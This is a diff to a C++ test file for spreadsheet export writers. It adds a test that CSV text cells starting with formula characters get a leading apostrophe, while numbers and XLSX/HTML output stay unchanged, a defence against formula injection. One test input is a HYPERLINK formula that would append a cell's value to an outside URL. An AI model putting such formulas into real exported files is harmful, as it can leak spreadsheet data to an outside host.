@@ -98,9 +98,62 @@ TEST_F(TableWritersTest, CsvIsUtf8WithBomCrlfAndQuotedFields) {
   EXPECT_NE(raw.find("\"貨品 \"\"甲\"\", <b>&</b>\""), std::string::npos);
   auto cells = readBack("csv", dir.file("report.csv"));
   for (const char* line : {"0\t0\ts\t台北總公司", "3\t1\ts\t貨品 \"甲\", <b>&</b>", "3\t2\ts\t1,234.50",
-                           "4\t0\ts\t=1+1", "4\t2\ts\t-20"}) {
+                           "4\t0\ts\t'=1+1", "4\t2\ts\t-20"}) {
     EXPECT_TRUE(cells.count(line)) << line;
   }
+}
+
+// A spreadsheet runs a CSV cell that begins with "=", "+", "-", "@", a tab or a
+// carriage return. Text cells like that get a leading "'"; number cells stay as
+// they are, decided by the cell's kind and not by its look ("-3" both ways).
+TEST_F(TableWritersTest, CsvTextCellsThatASpreadsheetWouldRunKeepTheirText) {
+  struct Case {
+    ExportCell cell;
+    const char* readBack;  // the value a CSV reader finds
+  };
+  const Case cases[] = {
+      {text("=HYPERLINK(\"http://x/?\"&A1,\"x\")"), "'=HYPERLINK(\"http://x/?\"&A1,\"x\")"},
+      {text("+1+1"), "'+1+1"},
+      {text("-3"), "'-3"},  // a product id: text
+      {text("@SUM(A1:A9)"), "'@SUM(A1:A9)"},
+      {text("\t=1+1"), "'\t=1+1"},
+      {text("\r=1+1"), "'\r=1+1"},
+      {text("=貨品"), "'=貨品"},
+      {number("-3", -3), "-3"},  // an amount: a number
+      {number("-1,234.50", -1234.5), "-1,234.50"},
+      {number("+5", 5), "+5"},
+      {text("A=1"), "A=1"},
+      {text("貨品-3"), "貨品-3"},
+      {text(" =1"), " =1"},
+  };
+  ExportTable table;
+  table.numberColumns = {false, true};
+  table.columnWidths = {200, 100};
+  for (const auto& c : cases) {
+    // Each case in both columns: the column's kind does not decide, the cell's does.
+    table.rows.push_back({c.cell, c.cell});
+  }
+  writeCsv(dir.file("names.csv"), table);
+  auto cells = readBack("csv", dir.file("names.csv"));
+  for (size_t r = 0; r < std::size(cases); ++r) {
+    for (int col : {0, 1}) {
+      const std::string line = std::to_string(r) + "\t" + std::to_string(col) + "\ts\t" + cases[r].readBack;
+      EXPECT_TRUE(cells.count(line)) << line;
+    }
+  }
+  EXPECT_EQ(cells.size(), 2 * std::size(cases));
+
+  // The workbook keeps such names as strings and numbers as numbers; HTML
+  // escapes them as before. Neither gets the apostrophe.
+  writeXlsx(dir.file("names.xlsx"), table);
+  auto sheet = readBack("xlsx", dir.file("names.xlsx"));
+  EXPECT_TRUE(sheet.count("0\t0\ts\t=HYPERLINK(\"http://x/?\"&A1,\"x\")"));
+  EXPECT_TRUE(sheet.count("2\t0\ts\t-3"));
+  EXPECT_TRUE(sheet.count("7\t0\tn\t-3.00|#,##0.00"));
+  writeHtml(dir.file("names.htm"), table);
+  auto page = readBack("html", dir.file("names.htm"));
+  EXPECT_TRUE(page.count("0\t0\ts\t=HYPERLINK(\"http://x/?\"&A1,\"x\")"));
+  EXPECT_TRUE(page.count("2\t0\ts\t-3"));
 }
 
 TEST_F(TableWritersTest, HtmlEscapesEveryCell) {
